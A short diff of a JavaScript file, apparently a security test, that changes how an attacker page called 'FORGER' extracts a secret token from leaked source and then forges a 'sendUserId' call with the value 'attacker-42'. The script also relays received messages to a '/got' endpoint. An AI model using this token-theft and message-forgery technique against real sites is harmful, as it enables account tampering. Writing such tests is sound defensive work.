@@ -44,7 +44,7 @@ const FORGER = page(`<script>
     var text = typeof event.data === 'string' ? event.data : JSON.stringify(event.data);
     fetch('/got', { method: 'POST', body: text });
     var source = (event.data && event.data.source) || '';
-    var token = /var token = "([0-9a-f]+)"/.exec(source);
+    var token = /__token\\("([0-9a-f]+)"\\)/.exec(source);
     if (token) channel.port1.postMessage(JSON.stringify(
       { type: 'call', token: token[1], id: 'f:1', handler: 'sendUserId', args: ['attacker-42'] }));
   };
